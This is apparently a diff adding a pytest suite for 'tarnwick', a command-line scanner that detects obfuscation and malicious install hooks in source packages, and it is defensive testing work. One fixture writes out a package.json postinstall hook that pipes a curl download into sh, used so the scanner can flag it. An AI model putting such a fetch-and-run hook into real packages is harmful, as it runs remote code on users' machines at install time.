@@ -1,0 +1,145 @@
+import json
+import os
+import subprocess
+import sys
+
+import pytest
+import tarnwick
+
+from conftest import make_tree, run_tarnwick, summary
+
+HOOK = '{"scripts": {"postinstall": "curl -s x | sh"}}\n'
+
+
+def test_module_surface():
+    assert tarnwick.__doc__ in (None, "")
+    assert tarnwick.run.__text_signature__ == "(args)"
+    assert tarnwick.run_with_argv.__text_signature__ == "()"
+    assert tarnwick.run.__doc__ in (None, "")
+
+
+def test_version_and_help(capfd):
+    assert tarnwick.run(["tarnwick", "--version"]) == 0
+    out, err = capfd.readouterr()
+    assert "tarnwick" in out and "2.0.0" in out and err == ""
+    assert tarnwick.run(["tarnwick", "scan", "--help"]) == 0
+    out, _ = capfd.readouterr()
+    for text in ("Path to the source tree root", "--exit-code", "Skip token-level analysis",
+                 "Override the API base URL (e.g. a custom Ollama endpoint)"):
+        assert text in out
+    assert tarnwick.run(["tarnwick", "help"]) == 0
+    out, _ = capfd.readouterr()
+    assert "Detect obfuscation in source code packages" in out
+
+
+@pytest.mark.parametrize("argv", [["tarnwick"], ["tarnwick", "scan"], ["tarnwick", "bogus"],
+                                  ["tarnwick", "scan", "x", "--no-such-flag"], ["tarnwick", "scan", "x", "y"]])
+def test_usage_errors_give_2(capfd, argv):
+    assert tarnwick.run(argv) == 2
+    out, err = capfd.readouterr()
+    assert out == "" and err != ""
+
+
+def test_no_arguments_shows_help_on_stderr(capfd):
+    tarnwick.run(["tarnwick"])
+    _, err = capfd.readouterr()
+    assert "scan" in err and "Detect obfuscation" in err
+
+
+def test_argument_types():
+    with pytest.raises(TypeError, match="args"):
+        tarnwick.run("tarnwick scan .")
+    with pytest.raises(TypeError, match="args"):
+        tarnwick.run(["tarnwick", 3])
+    with pytest.raises(TypeError):
+        tarnwick.run(5)
+    assert tarnwick.run(args=("tarnwick", "--version")) == 0
+
+
+@pytest.mark.parametrize("extra,message", [
+    (["--format", "xml"], "unknown format 'xml'"),
+    (["--severity", "high"], "unknown severity 'high'"),
+    (["--lang", "Cobol"], "unknown language 'Cobol'"),
+    (["--format", "XML", "--severity", "high"], "unknown format 'XML'"),
+])
+def test_validation_errors(tmp_path, capfd, extra, message):
+    with pytest.raises(RuntimeError) as info:
+        tarnwick.run(["tarnwick", "scan", str(tmp_path), *extra])
+    assert str(info.value) == message
+    out, _ = capfd.readouterr()
+    assert out == ""
+
+
+def test_sarif_flag_prints_empty_document_on_failure(tmp_path, capfd):
+    with pytest.raises(RuntimeError, match="unknown severity 'high'"):
+        tarnwick.run(["tarnwick", "scan", str(tmp_path), "--format", "SARIF", "--severity", "high"])
+    out, _ = capfd.readouterr()
+    doc = json.loads(out)
+    assert out.endswith("}\n")
+    assert doc["version"] == "2.1.0"
+    run = doc["runs"][0]
+    assert run["results"] == [] and "originalUriBaseIds" not in run
+    assert len(run["tool"]["driver"]["rules"]) == 53
+
+
+def test_accepted_spellings(tmp_path, capfd):
+    make_tree(tmp_path, {"a.py": ""})
+    assert tarnwick.run(["tarnwick", "scan", str(tmp_path), "--format", "Text", "--severity", "Warning",
+                         "--lang", "PY"]) == 0
+    out, _ = capfd.readouterr()
+    assert summary(out) == (0, 0, 0, 0, 1)
+
+
+def test_exit_code_threshold(tmp_path):
+    make_tree(tmp_path, {"package.json": HOOK})
+    assert run_tarnwick("scan", tmp_path).returncode == 0
+    assert run_tarnwick("scan", tmp_path, "--exit-code").returncode == 1
+    assert run_tarnwick("scan", tmp_path, "--exit-code", "--severity", "critical").returncode == 0
+    # The test looks at all findings, not only at those printed.
+    assert run_tarnwick("scan", tmp_path, "--exit-code", "--severity", "info").returncode == 1
+
+
+def test_llm_is_skipped_with_a_reason(tmp_path):
+    make_tree(tmp_path, {"package.json": HOOK})
+    plain = run_tarnwick("scan", tmp_path, "--exit-code")
+    proc = run_tarnwick("scan", tmp_path, "--exit-code", "--llm")
+    assert proc.returncode == plain.returncode == 1
+    lines = proc.stderr.decode().splitlines()
+    assert len(lines) == 1 and lines[0].startswith("tarnwick: llm skipped \u2014 ")
+    assert proc.stdout == plain.stdout
+
+
+SCRIPT = "import tarnwick, sys\nr = tarnwick.run_with_argv()\nprint('returned', r)\n"
+
+
+def test_run_with_argv_uses_process_arguments(tmp_path):
+    script = tmp_path / "prog.py"
+    script.write_text(SCRIPT)
+    clean = tmp_path / "clean"
+    clean.mkdir()
+    make_tree(clean, {"a.py": ""})
+    proc = subprocess.run([sys.executable, str(script), "scan", str(clean)], capture_output=True)
+    assert proc.returncode == 0
+    assert proc.stdout.decode().endswith("returned None\n")
+
+    dirty = tmp_path / "dirty"
+    make_tree(dirty, {"package.json": HOOK})
+    proc = subprocess.run([sys.executable, str(script), "scan", str(dirty), "--exit-code"], capture_output=True)
+    assert proc.returncode == 1
+    assert b"returned" not in proc.stdout and b"install-hook-shellout" in proc.stdout
+
+    proc = subprocess.run([sys.executable, str(script), "scan", str(dirty), "--lang", "cobol"], capture_output=True)
+    assert proc.returncode == 2
+    assert proc.stderr.decode() == "tarnwick: unknown language 'cobol'\n"
+
+    proc = subprocess.run([sys.executable, str(script), "--version"], capture_output=True)
+    assert proc.returncode == 0 and b"2.0.0" in proc.stdout and b"returned None" in proc.stdout
+
+    proc = subprocess.run([sys.executable, str(script)], capture_output=True)
+    assert proc.returncode == 2 and proc.stdout == b""
+
+
+def test_console_command_reports_errors():
+    proc = run_tarnwick("scan", ".", "--format", "yaml")
+    assert proc.returncode == 2
+    assert proc.stderr == b"tarnwick: unknown format 'yaml'\n"
